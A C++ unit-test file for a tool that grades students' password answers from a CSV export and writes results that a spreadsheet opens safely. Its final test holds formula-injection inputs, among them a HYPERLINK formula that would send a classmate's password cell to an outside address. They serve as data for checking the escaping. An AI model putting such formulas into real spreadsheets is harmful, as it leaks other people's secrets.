// `grade`: answers graded against a small batch as its programs would
// judge them, and written where a spreadsheet opens them safely.
#include "tool_process.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cctype>
#include <filesystem>
#include <fstream>
#include <functional>

namespace fs = std::filesystem;

namespace {

// Four students; the last one never answers.
const fs::path batch_dir = fs::path(LOGIN_GATE_TOOL_TESTS_DIR) / "grade_batch";

const set_file& student(std::size_t number) {
    static const std::vector<set_file> sets = {
        read_set(batch_dir / "01.json"), read_set(batch_dir / "02.json"),
        read_set(batch_dir / "03.json"), read_set(batch_dir / "04.json")};
    return sets.at(number - 1);
}

// The number of the set with this ID, or 0.
std::size_t set_of(const std::string& student_id) {
    for (std::size_t number = 1; number <= 4; ++number) {
        if (student(number).student_id == student_id) {
            return number;
        }
    }
    return 0;
}

std::string quoted(const std::string& field) {
    std::string text = "\"";
    for (char c : field) {
        text += c == '"' ? std::string("\"\"") : std::string(1, c);
    }
    return text + "\"";
}

struct submission {
    const char* shows;
    std::string student_id;
    std::function<std::string(std::string)> answer; // from the student's password
    const char* result;
};

std::string changed_last(std::string password) {
    password.back() = password.back() == 'x' ? 'z' : 'x';
    return password;
}

std::string case_changed(std::string password) {
    for (char& c : password) {
        if (std::isalpha(static_cast<unsigned char>(c))) {
            c = static_cast<char>(std::islower(static_cast<unsigned char>(c)) ? std::toupper(c)
                                                                              : std::tolower(c));
            break;
        }
    }
    return password;
}

std::string as_is(std::string password) {
    return password;
}

// In submission order: the expected rows follow them, then those with no answer.
const std::vector<submission>& submissions() {
    static const std::vector<submission> table = {
        {"right answer", student(1).student_id, as_is, "correct"},
        {"blanks and a line break before it", student(2).student_id,
         [](std::string p) { return " \t\r\n " + p; }, "correct"},
        {"a space and more text after it", student(3).student_id,
         [](std::string p) { return p + " and more"; }, "correct"},
        {"its last character changed", student(1).student_id, changed_last, "wrong"},
        {"one letter's case changed", student(2).student_id, case_changed, "wrong"},
        {"empty", student(3).student_id, [](std::string) { return std::string(); }, "wrong"},
        {"a comma and quotes after it", student(1).student_id,
         [](std::string p) { return p + ",\"x\""; }, "wrong"},
        {"one character short", student(2).student_id,
         [](std::string p) { return p.substr(0, p.size() - 1); }, "wrong"},
        {"an ID of no set", "99999999", as_is, "not in batch"},
        {"an ID that lost its leading zeros", student(2).student_id.substr(2), as_is,
         "not in batch"},
    };
    return table;
}

// A learning-management system's export: byte-order mark, CR LF, a name
// with a comma and quotes, every answer quoted.
std::string submissions_csv() {
    std::string text = "\xEF\xBB\xBFName,student_id,answer\r\n";
    for (const submission& row : submissions()) {
        const std::size_t number = set_of(row.student_id);
        const std::string password = number > 0 ? student(number).password() : "Xq3#k(9Ba=Zr";
        text += quoted(std::string("Doe, \"") + row.shows + "\"") + "," + row.student_id + "," +
                quoted(row.answer(password)) + "\r\n";
    }
    return text;
}

class Grade : public tool_workspace {};

TEST_F(Grade, JudgesEachAnswerAsTheStudentsProgramWould) {
    const run_result run = run_tool({"grade", "--id-column", "student_id", batch_dir.string(),
                                     write("answers.csv", submissions_csv()).string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    std::string expected = "student_id,set,result\n";
    for (const submission& row : submissions()) {
        const std::size_t number = set_of(row.student_id);
        const std::string set = number > 0 ? "0" + std::to_string(number) : "";
        expected += row.student_id + "," + set + "," + row.result + "\n";
    }
    expected += student(4).student_id + ",04,no answer\n";
    EXPECT_EQ(run.output, expected);
    EXPECT_EQ(run.errors, "3 correct, 5 wrong, 2 not in batch, 1 no answer\n");
}

TEST_F(Grade, ShowsAnAnswerOnlyWhenAskedAndThenAsSubmitted) {
    const fs::path answers =
        write("answers.csv", "student_id,answer\n" + student(3).student_id + ",\"a, \"\"b\"\"\"\n");
    const run_result shown =
        run_tool({"grade", "--show-answers", batch_dir.string(), answers.string()});
    EXPECT_EQ(shown.output.substr(0, shown.output.find('\n')), "student_id,set,result,answer");
    EXPECT_NE(shown.output.find(student(3).student_id + ",03,wrong,\"a, \"\"b\"\"\"\n"),
              std::string::npos)
        << shown.output;
}

// For every input, taken or refused, nothing the tool says holds a password
// or a key table of the batch.
TEST_F(Grade, NeverShowsAPasswordOrAKeyTable) {
    const std::vector<std::string> inputs = {
        submissions_csv(), "student_id,answer\n" + student(4).student_id + ",\"never closed\n",
        "student_id\n" + student(1).student_id + "\n", "",
        "student_id,answer\n" + student(1).student_id + ",a,b\n"};
    for (const std::string& input : inputs) {
        const run_result run =
            run_tool({"grade", batch_dir.string(), write("answers.csv", input).string()});
        for (std::size_t number = 1; number <= 4; ++number) {
            for (const std::string& secret :
                 {student(number).password(), student(number).key_table}) {
                EXPECT_EQ((run.output + run.errors).find(secret), std::string::npos)
                    << "set " << number << " shown for input:\n"
                    << input;
            }
        }
    }
}

TEST_F(Grade, RefusesSubmissionsItCannotReadInOneLine) {
    const run_result no_answers = run_tool(
        {"grade", batch_dir.string(), write("answers.csv", "student_id,reply\n1,2\n").string()});
    EXPECT_EQ(no_answers.exit_status, 1);
    EXPECT_EQ(no_answers.errors, "login_gate_batch: " + path("answers.csv").string() +
                                     ": line 1: answer: no column has this header\n");
    const run_result no_batch = run_tool(
        {"grade", path("nowhere").string(), write("a.csv", "student_id,answer\n").string()});
    EXPECT_EQ(no_batch.exit_status, 1);
    EXPECT_EQ(no_batch.errors,
              "login_gate_batch: " + path("nowhere").string() + ": is not a batch folder\n");
}

TEST_F(Grade, WritesItsOutputFileWholeAndPrivateOrLeavesItAsItWas) {
    const fs::path answers = write("answers.csv", "student_id,answer\n" + student(1).student_id +
                                                      "," + student(1).password() + "\n");
    const fs::path grades = path("grades.csv");
    const run_result run =
        run_tool({"grade", "-o", grades.string(), batch_dir.string(), answers.string()});
    ASSERT_EQ(run.exit_status, 0) << run.errors;
    EXPECT_EQ(run.output, "");
    EXPECT_EQ(run.errors, "1 correct, 0 wrong, 0 not in batch, 3 no answer\n");
    EXPECT_EQ(read_file(grades), "student_id,set,result\n" + student(1).student_id +
                                     ",01,correct\n" + student(2).student_id + ",02,no answer\n" +
                                     student(3).student_id + ",03,no answer\n" +
                                     student(4).student_id + ",04,no answer\n");
    EXPECT_EQ(fs::status(grades).permissions(), fs::perms::owner_read | fs::perms::owner_write);

    std::ofstream(grades, std::ios::trunc) << "last week's grades\n";
    child_process::setup small_files;
    small_files.file_size_limit = 40; // the grades are longer
    const run_result failed =
        run_tool({"grade", "--output=" + grades.string(), batch_dir.string(), answers.string()},
                 small_files);
    EXPECT_EQ(failed.exit_status, 1);
    EXPECT_EQ(failed.output, "");
    EXPECT_EQ(failed.errors,
              "login_gate_batch: " + grades.string() +
                  ": cannot be written: File too large; nothing was written to it\n");
    EXPECT_EQ(read_file(grades), "last week's grades\n");
    EXPECT_EQ(std::distance(fs::directory_iterator(path("")), {}), 2) << "left something beside";
}

// A cell that a spreadsheet would run as a formula is written to be shown:
// an answer that would send a classmate's password (their answer in C3) to
// another site, a made-up ID, and every other character that starts one.
TEST_F(Grade, WritesNoCellThatASpreadsheetWouldRun) {
    const std::string ann = student(1).student_id;
    const std::string bo = student(2).student_id;
    const fs::path answers =
        write("answers.csv", "student_id,answer\n"
                             "=1+2,x\n" +
                                 ann + ",\"=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"\n" +
                                 bo + ",+1\n" + ann + ",-1\n" + bo + ",@SUM(A1)\n" + ann +
                                 ",\"\tx\"\n" + bo + ",\"\rx\"\n");
    const run_result run =
        run_tool({"grade", "--show-answers", batch_dir.string(), answers.string()});
    EXPECT_EQ(run.exit_status, 0) << run.errors;
    EXPECT_EQ(run.output,
              "student_id,set,result,answer\n"
              "'=1+2,,not in batch,x\n" +
                  ann + ",01,wrong,\"'=HYPERLINK(\"\"http://x/?\"\"&C3,\"\"click\"\")\"\n" + bo +
                  ",02,wrong,'+1\n" + ann + ",01,wrong,'-1\n" + bo + ",02,wrong,'@SUM(A1)\n" + ann +
                  ",01,wrong,'\tx\n" + bo + ",02,wrong,\"'\rx\"\n" + student(3).student_id +
                  ",03,no answer,\n" + student(4).student_id + ",04,no answer,\n");
}

} // namespace
